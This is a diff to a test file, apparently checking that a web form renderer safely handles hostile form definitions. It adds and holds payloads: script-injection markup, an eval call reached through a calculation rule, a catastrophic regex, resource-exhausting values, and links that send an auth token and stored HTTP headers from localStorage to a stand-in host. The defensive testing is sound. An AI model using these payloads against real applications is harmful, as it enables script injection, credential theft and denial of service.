@@ -78,6 +78,9 @@ test('scripts of a form calculate, show and check; a refused form keeps its valu
 const hit = (name: string) => `window.hits = [...(window.hits ?? []), '${name}']`;
 const image = (name: string) => `<img src="x:" onerror="${hit(name)}">`;
 const elsewhere = 'https://elsewhere.example/?{{ form.properties.authToken }}';
+/** A way from a field to the page, for whoever follows it. */
+const window_ = 'instance.element.ownerDocument.defaultView';
+const stored = `${window_}.localStorage.quorv_http_headers`;
 
 const field = (key: string, more: object): FormComponent => ({
   ...{ type: 'textfield', key, label: key, input: true },
@@ -91,11 +94,22 @@ const hostile = [
   field('memory', {
     calculateValue: 'var a = []; while (true) a.push("x".repeat(1e6) + a.length)',
   }),
+  field('rule', { calculateValue: { _invoke: [{ var: window_ }, 'eval', hit('rule')] } }),
+  field('secret', { calculateValue: { var: stored } }),
+  field('ruled', { conditional: { json: { _range: [1e9] } } }),
+  field('pattern', { defaultValue: `${'a'.repeat(40)}!`, validate: { pattern: '(a+)+' } }),
+  field('counter', { calculateValue: 'value = (Number(value) || 0) + 1' }),
+  field('grid', {
+    type: 'datagrid',
+    validate: { minLength: 1e9 },
+    components: [field('cell', { hideLabel: true })],
+  }),
   field('failing', { customConditional: 'show = window.top.nothing;' }),
   field('endlessly', { customConditional: 'for (;;);' }),
   field('content', {
     type: 'content',
     html: `${image('content')}<img src="${elsewhere}"><iframe src="${elsewhere}"></iframe>
+      <a href="https://elsewhere.example/?{{ ${stored} }}">{{ ${stored} }}</a>
       <iframe srcdoc="<script>parent.hits = ['frame']</script>"></iframe>
       <div class="modal" style="position: fixed; inset: 0; background: url(${elsewhere})">{{ data.name }}</div>
       <style>@import "${elsewhere}"; body { display: none }</style><svg onload="${hit('svg')}"></svg>`,
